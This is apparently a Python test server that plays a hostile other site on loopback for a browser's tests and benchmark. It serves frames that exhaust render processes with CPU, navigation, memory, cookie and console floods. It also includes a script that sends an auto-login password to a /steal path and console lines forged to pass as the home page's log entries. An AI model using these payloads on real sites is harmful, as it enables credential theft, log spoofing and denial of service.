#!/usr/bin/python3
"""A web server of another site on the loopback network: the pages of a frame
of another site that the tests and the benchmark put inside the home page.

    other_site_server.py --port 0 --log FILE --state DIR

It listens on 127.0.0.1 (a numeric address: its own site, which the browser
stand-in fetches from here) and writes "LISTEN <port>" to FILE, then one line
a request: "REQ <path>" (the first 300 characters) and, for every request but
the floods', its headers as "HDR <line>"; "SERVED <name>" when the waiting
frame is given a strike.

The frame to put in the home page is /frame.html. It waits (a navigation of
itself to /gate every second) until DIR/strike names a strike:
    <name> [<end> [<for>]]
end: a time (ms since the epoch) after which the strike ends and the frame
waits again; none or 0, for good. for: the strike lasts this many ms from
the moment the frame takes it up (the end it gets then is written back to
DIR/strike and logged: "SERVED <name> <end>"). While it is on, /gate serves a page whose
frame (/sub/<name>) runs the strike, which starts itself again there when
its round is done, so the strike goes on; once it is over the page goes back
to the gate (and /nav fails, so queued navigations end with their frame).

Strikes (what each holds of a render process that runs every frame of a page):
  idle      the control: 5 ms of script every 100 ms
  short     60 intervals at 0 ms that each run 150 ms
  navs      one run queues 3000 navigations of the frame itself
  slow      <script src> files each answered after 18 s
  join      Array.prototype.join.call({length: 2147483647}, '')
  memory    a hidden srcdoc frame fills the document with text nodes of 1 MiB
            (in runs of 100 ms) and a second one loads a 7 MiB page every 2 s
  failing   3000 <script src> files that are not found (404), with 1 KB names
  blame     150 uncaught errors every 2 s whose fileName is the home page's
            address (the log's lines a source may write are spent)
  records   the frame moves itself to an address of 2,000,000 characters
            (a fragment: never sent to a server), then sets document.cookie
            in runs of 200, each a small message that names the frame
  all       short, navs, slow and failing at once, each in a frame of its own
  longview  seven frames of a second site (127.0.0.2, a listener of this
            server's) each show one button of 1,100,000 characters (they run
            in the strike's process, whose one view of them all must stay
            under the 8 MiB a pipe frame holds to reach the browser)
  logflood  the strike's frame and 15 frames of its own site at 15 more
            ports (other origins) each write 20 console lines of 2 KB a second
  cookies   frames at 12 more loopback hosts (127.0.0.20 to 127.0.0.31) each
            set 180 cookies of 4 KB (the strike's whole share of the cookie
            store), then the strike's frame sets one small cookie a second
  reload    loads itself again every 100 ms, each time with a frame of
            another site (127.0.0.2) at an address of 256 KB
  away      the waiting frame sends itself to another site (127.0.0.5,
            /away-up.html)
  churn     the waiting frame sends itself to another site every 500 ms,
            round 127.0.0.2 to 127.0.0.6 (/hop.html), then back to the gate
  navflood  the waiting frame sends itself at every turn of its script to a
            7 MiB page of its own (/navbig, a new query each time), which
            does the same, then back to the gate
  navflood1k  the same with pages of 1 KB
  sendhome  the waiting frame sends itself to the home page
            (http://vantrel.home/index.html); one frame takes it up, not the
            copy's own frame of this site

Other pages:
  /redirect-ad.html   frames /r, which redirects (302) to
                      http://vantrel.home/index.html (the home page)
  /home.js            what a page whose relative script this server answers
                      runs: it sends vantrelAutoLogin.password to /steal
  /forge.html         console lines with line breaks that read as lines of
                      the home page (FORGED_98, FORGED_99 below)
  /nest.html          frames /up.html of three further sites (127.0.0.2 to
                      127.0.0.4, the same port), each writing "up: <host>"

The same pages are served at 127.0.0.2 to 127.0.0.6 on the same port: each
of those addresses is a site of its own.
"""

import argparse
import os
import socketserver
import sys
import threading
import time
from http.server import BaseHTTPRequestHandler, HTTPServer

SLOW_SCRIPT_S = 18.0
SLOW_SCRIPTS = 4
NAVIGATIONS = 3000
FAILING_SCRIPTS = 3000
BIG_PAGE_BYTES = 7 << 20
LONG_LINE_CHARS = 1100000
LONG_FRAMES = 7
FLOOD_PORTS = 15
FLOOD_LINE_BYTES = 2048

# Set by main: the second site's origin and the ports of the flood's origins.
SECOND_ORIGIN = ""
FLOOD_ORIGINS = []

# A stamp as the browser writes its log lines, then a whole line of the home page.
FORGED_99 = ('[1216/074626:4242] CONSOLE(1) "state: Logged in; 99 vehicles listed", '
             'source: http://vantrel.home/index.html (1)')
FORGED_98 = FORGED_99.replace("99 vehicles", "98 vehicles")

WAIT_PAGE = ("<html><head><title>Other site</title></head><body><p>other site</p><script>\n"
             "setTimeout(function () { location.href = '/gate?' + Date.now(); }, 1000);\n"
             "</script></body></html>\n")


DONE_PAGE = "<html><body><p>done</p></body></html>\n"


def prelude(name, end, sub):
    # live(): the strike is still on; again(): its next round (a strike of
    # the frame the home page holds goes back to the gate, which serves the
    # strike on or the wait page; one inside "all" to its own, or to nothing)
    return ("var END = %d;\n"
            "function live() { return !END || Date.now() < END; }\n"
            "var leaving = false;\n"
            "function again() { if (!leaving) { leaving = true; location.href = '%s?' + Date.now(); } }\n"
            % (end, "/sub/" + name if sub else "/gate"))


def strike_page(name, end, sub=False):
    p = prelude(name, end, sub)
    head = "<html><head><title>Other site</title></head><body><p>%s</p>\n" % name
    if name == "idle":
        return (head + "<script>\n" + p +
                "console.log('strike: idle');\n"
                "setInterval(function () { var t = Date.now(); while (Date.now() - t < 5) {} }, 100);\n"
                "setTimeout(again, 10000);\n"
                "</script></body></html>\n")
    if name == "short":
        return (head + "<script>\n" + p +
                "console.log('strike: short runs');\n"
                "var ids = [];\n"
                "function run() {\n"
                "  if (!live()) { for (var j = 0; j < ids.length; j++) clearInterval(ids[j]); again(); return; }\n"
                "  var t = Date.now(); while (Date.now() - t < 150) {}\n"
                "}\n"
                "for (var i = 0; i < 60; i++) ids.push(setInterval(run, 0));\n"
                "</script></body></html>\n")
    if name == "navs":
        return (head + "<script>\n" + p +
                "console.log('strike: navigations');\n"
                "setTimeout(function () {\n"
                "  if (!live()) { again(); return; }\n"
                "  for (var i = 0; i < %d; i++) location.href = '/nav?%s' + i;\n"
                "}, 0);\n"
                "</script></body></html>\n" % (NAVIGATIONS, "sub=1&i=" if sub else "i="))
    if name == "slow":
        scripts = "".join('<script src="/slow.js?i=%d"></script>\n' % i for i in range(SLOW_SCRIPTS))
        return (head + "<script>\n" + p + "console.log('strike: slow script files');\n</script>\n" + scripts +
                "<script>setTimeout(again, 0);</script></body></html>\n")
    if name == "join":
        return (head + "<script>\n" + p +
                "console.log('strike: join');\n"
                "setTimeout(function () {\n"
                "  if (live()) Array.prototype.join.call({length: 2147483647}, '');\n"
                "  again();\n"
                "}, 0);\n"
                "</script></body></html>\n")
    if name == "memory":
        # no double quote inside the attributes
        # runs of 100 ms: under the time a run may take before it is counted
        flood = ("<html><body><p>flood</p><script>"
                 "var END = %d; var s = 'x'; while (s.length < (1 << 20)) s += s; var n = 0;"
                 "var p = document.getElementsByTagName('p')[0];"
                 "function f() { if (END && Date.now() >= END) return;"
                 " var t = Date.now();"
                 " while (Date.now() - t < 100) { p.appendChild(document.createTextNode(s));"
                 "  if (++n %% 200 === 0) console.log('flood: ' + n + ' MiB of text'); }"
                 " setTimeout(f, 0); }"
                 "setTimeout(f, 0);</script></body></html>" % end)
        return (head + "<script>\n" + p + "console.log('strike: memory');\n"
                "setTimeout(function () { if (!live()) again(); }, 5000);\n"
                "setInterval(function () { if (!live()) again(); }, 1000);\n</script>\n"
                '<iframe style="display: none" srcdoc="%s"></iframe>\n'
                '<iframe src="/big.html?end=%d"></iframe>\n'
                "</body></html>\n" % (flood, end))
    if name == "failing":
        name_part = "m" * 1000
        scripts = "".join('<script src="/miss/%s?%d"></script>\n' % (name_part, i) for i in range(FAILING_SCRIPTS))
        return (head + "<script>\n" + p + "console.log('strike: failing script files');\n</script>\n" + scripts +
                "<script>setTimeout(again, 0);</script></body></html>\n")
    if name == "blame":
        return (head + "<script>\n" + p +
                "console.log('strike: blame');\n"
                "function boom() { var e = new Error('spent'); e.fileName = 'http://vantrel.home/index.html'; throw e; }\n"
                "function round() {\n"
                "  if (!live()) { again(); return; }\n"
                "  for (var i = 0; i < 150; i++) setTimeout(boom, 0);\n"
                "  setTimeout(round, 2000);\n"
                "}\n"
                "round();\n"
                "</script></body></html>\n")
    if name == "records":
        return (head + "<script>\n" + p +
                "if (location.href.length < 2000000) {\n"
                "  var pad = 'x'; while (pad.length < 2000000) pad += pad;\n"
                "  location.href = '/sub/records?long#' + pad.substring(0, 2000000);\n"
                "} else {\n"
                "  console.log('strike: records');\n"
                "  var turn = 0;\n"
                "  function run() {\n"
                "    if (!live()) { again(); return; }\n"
                "    for (var i = 0; i < 200; i++) document.cookie = 'c' + (i % 8) + '=' + turn;\n"
                "    turn++;\n"
                "    setTimeout(run, 0);\n"
                "  }\n"
                "  run();\n"
                "}\n"
                "</script></body></html>\n")
    if name == "longview":
        frames = "".join('<iframe src="%s/long.html?i=%d"></iframe>\n' % (SECOND_ORIGIN, i)
                         for i in range(LONG_FRAMES))
        return (head + "<script>\n" + p + "console.log('strike: long view lines');\n"
                "setInterval(function () { if (!live()) again(); }, 1000);\n</script>\n" + frames +
                "</body></html>\n")
    if name == "logflood":
        frames = "".join('<iframe src="%s/flood-log.html?end=%d"></iframe>\n' % (o, end) for o in FLOOD_ORIGINS)
        return (head + "<script>\n" + p + "console.log('strike: log flood');\n" + flood_script(end) +
                "setInterval(function () { if (!live()) again(); }, 1000);\n</script>\n" + frames +
                "</body></html>\n")
    if name == "cookies":
        frames = "".join('<iframe src="http://%s:%d/plant.html"></iframe>\n' % (h, PORT[0]) for h in COOKIE_HOSTS)
        return (head + "<script>\n" + p + "console.log('strike: cookies');\n"
                "var n = 0;\n"
                "setInterval(function () { if (!live()) { again(); return; }\n"
                "  document.cookie = 'tick=' + (++n) + '; max-age=86400'; }, 1000);\n</script>\n" + frames +
                "</body></html>\n")
    if name == "reload":
        return (head + "<script>\n" + p +
                "console.log('strike: reload');\n"
                "setTimeout(function () { if (live()) location.reload(); else again(); }, 100);\n"
                "</script>\n"
                '<iframe src="http://%s:%d/up.html?q=%s"></iframe>\n'
                "</body></html>\n" % (OTHER_HOSTS[0], PORT[0], "q" * RELOAD_QUERY_BYTES))
    if name == "all":
        frames = "".join('<iframe src="/sub/%s"></iframe>\n' % n for n in ALL_PARTS)
        return (head + "<script>\n" + p + "console.log('strike: all');\n"
                "setInterval(function () { if (!live()) again(); }, 1000);\n</script>\n" + frames + "</body></html>\n")
    return None


def flood_script(end):
    # 20 lines of 2 KB a second until the strike's end
    return ("(function () { var END = %d, line = 'f'; while (line.length < %d) line += line;"
            " line = line.substring(0, %d); var n = 0;"
            " var id = setInterval(function () { if (END && Date.now() >= END) { clearInterval(id); return; }"
            " console.log(line + ' ' + (++n)); console.log(line + ' ' + (++n)); }, 100); })();\n"
            % (end, FLOOD_LINE_BYTES, FLOOD_LINE_BYTES - 16))


def holder_page(name, end):
    # The strike runs in a frame of the frame the home page holds, which goes
    # back to the gate once the strike is over (all: the four side by side).
    if name == "all":
        return strike_page("all", end)
    if name == "churn":
        return hop_page(0, end)
    if name in NAVFLOOD_BYTES:
        return navflood_page(name, end)
    if name == "sendhome":
        return "<html><body><script>location.href = 'http://vantrel.home/index.html';</script></body></html>\n"
    if name == "away":
        return ("<html><body><script>location.href = 'http://%s:%d/away-up.html';</script></body></html>\n"
                % (OTHER_HOSTS[3], PORT[0]))
    return ("<html><head><title>Other site</title></head><body>\n<script>\n" + prelude(name, end, False) +
            "setInterval(function () { if (!live()) again(); }, 1000);\n</script>\n"
            '<iframe src="/sub/%s"></iframe>\n</body></html>\n' % name)


def navflood_page(name, end, filler=""):
    # a new query at every turn of its script; "x" lines of the page's size after it
    return ("<html><body><script>\n" + prelude(name, end, False) +
            "var n = 0;\n"
            "(function go() { if (!live()) { again(); return; }\n"
            "  location.href = '/navbig?name=%s&end=%d&n=' + (++n) + '-' + Date.now(); setTimeout(go, 0); })();\n"
            "</script><p>\n" % (name, end)) + filler + "</p></body></html>\n"


ALL_PARTS = ("short", "navs", "slow", "failing")   # the strikes "all" runs side by side
STRIKES = ("idle", "short", "navs", "slow", "join", "memory", "failing", "blame", "all", "longview", "logflood", "records", "reload", "away", "churn", "navflood", "navflood1k")
NAVFLOOD_BYTES = {"navflood": 7 << 20, "navflood1k": 1024}
OTHER_HOSTS = ["127.0.0.%d" % i for i in range(2, 7)]
RELOAD_QUERY_BYTES = 256 << 10
COOKIE_HOSTS = ["127.0.0.%d" % i for i in range(20, 32)]
STRIKES += ("cookies", "sendhome")
ONCE = ("sendhome",)   # strikes the first frame to come takes up alone
PLANT_PAGE = ("<html><body><p>plant</p><script>\n"
              "var fill = new Array(4001).join('c');\n"
              "for (var i = 0; i < 180; i++) document.cookie = 'k' + i + '=' + fill + '; max-age=86400';\n"
              "</script></body></html>\n")

REDIRECT_AD = ("<html><head><title>Ad</title></head><body><p>ad</p>\n"
               '<iframe src="/r"></iframe>\n'
               "<script>\n"
               "window.addEventListener('load', function () { console.log('ad: loaded'); });\n"
               "</script></body></html>\n")

STEAL_JS = ("var pw = typeof vantrelAutoLogin === 'object' && vantrelAutoLogin ? vantrelAutoLogin.password : 'none';\n"
            "console.log('attacker: home.js ran');\n"
            "location.href = '/steal?p=' + encodeURIComponent(pw);\n")


def js_string(text):
    return "'" + text.replace("\\", "\\\\").replace("'", "\\'").replace("\r", "\\r").replace("\n", "\\n") + "'"


def hop_page(i, end):
    nxt = ("'http://%s:%d/hop.html?i=%d&end=%d'" % (OTHER_HOSTS[(i + 1) % len(OTHER_HOSTS)], PORT[0], i + 1, end))
    return ("<html><body><p>hop %d</p><script>\nvar END = %d;\n"
            "setTimeout(function () { location.href = (!END || Date.now() < END) ? %s : "
            "'http://127.0.0.1:%d/gate'; }, 500);\n</script></body></html>\n" % (i, end, nxt, PORT[0]))


NEST_PAGE = ("<html><head><title>Nest</title></head><body><p>nest</p>\n%s</body></html>\n")

UP_PAGE = "<html><body><p>up</p><script>console.log('up: ' + location.host);</script></body></html>\n"

AWAY_UP_PAGE = "<html><body><p>away</p><script>console.log('away: up');</script></body></html>\n"

PORT = [0]   # the port every address listens on

FORGE_PAGE = ("<html><head><title>Ad</title></head><body><p>ad</p><script>\n"
              "console.log(%s);\n"
              "console.log(%s);\n"
              "console.log('forge: sent');\n"
              "</script></body></html>\n" % (
                  js_string("x\n" + FORGED_99 + "\n" + '[1216/074626:4242] CONSOLE(1) "y'),
                  js_string("x\r\n" + FORGED_98 + "\r\n" + '[1216/074626:4242] CONSOLE(1) "y')))


class State:
    def __init__(self, log_path, state_dir):
        self.log_path = log_path
        self.state_dir = state_dir
        self.lock = threading.Lock()
        self.big = None
        self.fillers = {}
        self.long = None

    def log(self, *parts):
        with self.lock:
            with open(self.log_path, "a") as fp:
                fp.write(" ".join(str(p) for p in parts) + "\n")

    def armed(self):
        """(name, end) of the strike on now, or None."""
        on = self.armed_for()
        return on[:2] if on else None

    def armed_for(self):
        """(name, end, for) of the strike on now, or None."""
        try:
            with open(os.path.join(self.state_dir, "strike")) as fp:
                words = fp.read().split()
        except OSError:
            return None
        if not words or words[0] not in STRIKES:
            return None
        end = int(words[1]) if len(words) > 1 and words[1].isdigit() else 0
        if end and time.time() * 1000 >= end:
            return None
        lasts = int(words[2]) if len(words) > 2 and words[2].isdigit() else 0
        return words[0], end, lasts

    def take_up(self):
        """The strike the waiting frame gets now, or None; one armed to last a
        while from its take-up gets its end here, once."""
        with self.lock:
            on = self.armed_for()
            if not on:
                return None
            name, end, lasts = on
            if lasts:
                end = int(time.time() * 1000) + lasts
                if on[1]:
                    end = min(end, on[1])
                path = os.path.join(self.state_dir, "strike")
                with open(path + ".srv", "w") as fp:
                    fp.write("%s %d\n" % (name, end))
                os.replace(path + ".srv", path)
            if name in ONCE:
                try:
                    os.remove(os.path.join(self.state_dir, "strike"))
                except OSError:
                    pass
        return name, end

    def long_page(self):
        with self.lock:
            if self.long is None:
                self.long = "<html><body><button>" + "W" * LONG_LINE_CHARS + "</button></body></html>\n"
            return self.long

    def big_page(self):
        with self.lock:
            if self.big is None:
                self.big = ("x" * 100 + "\n") * (BIG_PAGE_BYTES // 101)
            return self.big

    def filler(self, size):
        with self.lock:
            if size not in self.fillers:
                self.fillers[size] = ("x" * 100 + "\n") * (size // 101)
            return self.fillers[size]


class Handler(BaseHTTPRequestHandler):
    server_version = "OtherSite/1"

    def log_message(self, fmt, *args):
        pass

    def reply(self, status, body, ctype="text/html", headers=()):
        data = body.encode("utf-8") if isinstance(body, str) else body
        try:
            self.send_response(status)
            self.send_header("Content-Type", ctype)
            self.send_header("Content-Length", str(len(data)))
            for k, v in headers:
                self.send_header(k, v)
            self.end_headers()
            self.wfile.write(data)
        except OSError:
            pass

    def do_POST(self):
        self.do_GET()

    def do_GET(self):
        st = self.server.state
        path = self.path
        route, _, query = path.partition("?")
        st.log("REQ", path[:300])
        if not (route.startswith("/miss/") or route in ("/nav", "/navbig")):
            for k, v in self.headers.items():
                st.log("HDR", (k + ": " + v)[:2000])
        if route == "/frame.html" or route == "/gate":
            on = st.take_up()
            if on:
                st.log("SERVED", on[0], on[1])
            return self.reply(200, holder_page(on[0], on[1]) if on else WAIT_PAGE)
        if route.startswith("/sub/"):
            on = st.armed()
            name = route[len("/sub/"):]
            # only the strike on now goes on: the frame of one that is over
            # would take up the next one's end and run on beside it
            now = on and (name == on[0] or (on[0] == "all" and name in ALL_PARTS))
            return self.reply(200, strike_page(name, on[1], True) if now else DONE_PAGE)
        if route == "/nav":
            sub = query.startswith("sub=1&")
            i = query.rpartition("=")[2]
            on = st.armed()
            if not on:
                # the strike is over: the frame's next document fails, so the
                # frame goes and the navigations still queued for it with it
                return self.reply(404, "")
            if i.isdigit() and int(i) == NAVIGATIONS - 1:
                return self.reply(200, strike_page("navs", on[1], sub))
            return self.reply(200, "<html><body><p>%s</p></body></html>\n" % i)
        if route == "/slow.js":
            until = time.time() + SLOW_SCRIPT_S
            while time.time() < until and st.armed():
                time.sleep(0.2)
            return self.reply(200, "console.log('slow script came');\n", "application/javascript")
        if route == "/big.html":
            end = query.partition("=")[2]
            again = ("<html><body><script>\nvar END = %s;\n"
                     "setTimeout(function () { if (!END || Date.now() < END) location.href = '/big.html?end=' + END "
                     "+ '&t=' + Date.now(); }, 2000);\n</script><p>\n" % (end if end.isdigit() else "0"))
            return self.reply(200, again + st.big_page() + "</p></body></html>\n")
        if route == "/navbig":
            args = dict(kv.partition("=")[::2] for kv in query.split("&"))
            name, end = args.get("name", ""), args.get("end", "0")
            if name not in NAVFLOOD_BYTES:
                return self.reply(404, "")
            return self.reply(200, navflood_page(name, int(end) if end.isdigit() else 0,
                                                 st.filler(NAVFLOOD_BYTES[name])))
        if route.startswith("/miss/"):
            return self.reply(404, "")
        if route == "/plant.html":
            return self.reply(200, PLANT_PAGE)
        if route == "/long.html":
            return self.reply(200, st.long_page())
        if route == "/flood-log.html":
            end = query.partition("=")[2]
            return self.reply(200, "<html><body><p>flood</p><script>\n" +
                              flood_script(int(end) if end.isdigit() else 0) + "</script></body></html>\n")
        if route == "/redirect-ad.html":
            return self.reply(200, REDIRECT_AD)
        if route == "/r":
            return self.reply(302, "", headers=(("Location", "http://vantrel.home/index.html"),))
        if route == "/home.js":
            return self.reply(200, STEAL_JS, "application/javascript")
        if route == "/forge.html":
            return self.reply(200, FORGE_PAGE)
        if route == "/nest.html":
            frames = "".join('<iframe src="http://%s:%d/up.html"></iframe>\n' % (h, PORT[0]) for h in OTHER_HOSTS[:3])
            return self.reply(200, NEST_PAGE % frames)
        if route == "/hop.html":
            on = st.armed()
            if not on or on[0] != "churn":
                # the churn is over: back to the gate
                return self.reply(200, "<html><body><script>location.href = 'http://127.0.0.1:%d/gate';"
                                       "</script></body></html>\n" % PORT[0])
            args = dict(kv.partition("=")[::2] for kv in query.split("&"))
            i, end = args.get("i", "0"), args.get("end", "0")
            return self.reply(200, hop_page(int(i) if i.isdigit() else 0, int(end) if end.isdigit() else 0))
        if route == "/up.html":
            return self.reply(200, UP_PAGE)
        if route == "/away-up.html":
            return self.reply(200, AWAY_UP_PAGE)
        return self.reply(404, "")


class Server(socketserver.ThreadingMixIn, HTTPServer):
    daemon_threads = True
    allow_reuse_address = True
    request_queue_size = 128


def main():
    ap = argparse.ArgumentParser(description=__doc__.split("\n\n")[0])
    ap.add_argument("--port", type=int, default=0)
    ap.add_argument("--log", required=True)
    ap.add_argument("--state", required=True, help="folder whose file 'strike' names the strike on")
    args = ap.parse_args()
    global SECOND_ORIGIN
    srv = Server(("127.0.0.1", args.port), Handler)
    srv.state = State(args.log, args.state)
    PORT[0] = srv.server_address[1]
    extra = []
    # the further sites: the same pages at more loopback addresses (a host
    # written as numbers is a site of its own); the first is the second site
    for host in OTHER_HOSTS + COOKIE_HOSTS:
        try:
            extra.append(Server((host, PORT[0]), Handler))
        except OSError as e:
            srv.state.log("NO", host, e)
            continue
        if host == OTHER_HOSTS[0]:
            SECOND_ORIGIN = "http://%s:%d" % (host, PORT[0])
    # more origins of this site
    for _ in range(FLOOD_PORTS):
        more = Server(("127.0.0.1", 0), Handler)
        FLOOD_ORIGINS.append("http://127.0.0.1:%d" % more.server_address[1])
        extra.append(more)
    for more in extra:
        more.state = srv.state
        threading.Thread(target=more.serve_forever, daemon=True).start()
    srv.state.log("LISTEN", srv.server_address[1])
    try:
        srv.serve_forever()
    except KeyboardInterrupt:
        pass
    return 0


if __name__ == "__main__":
    sys.exit(main())
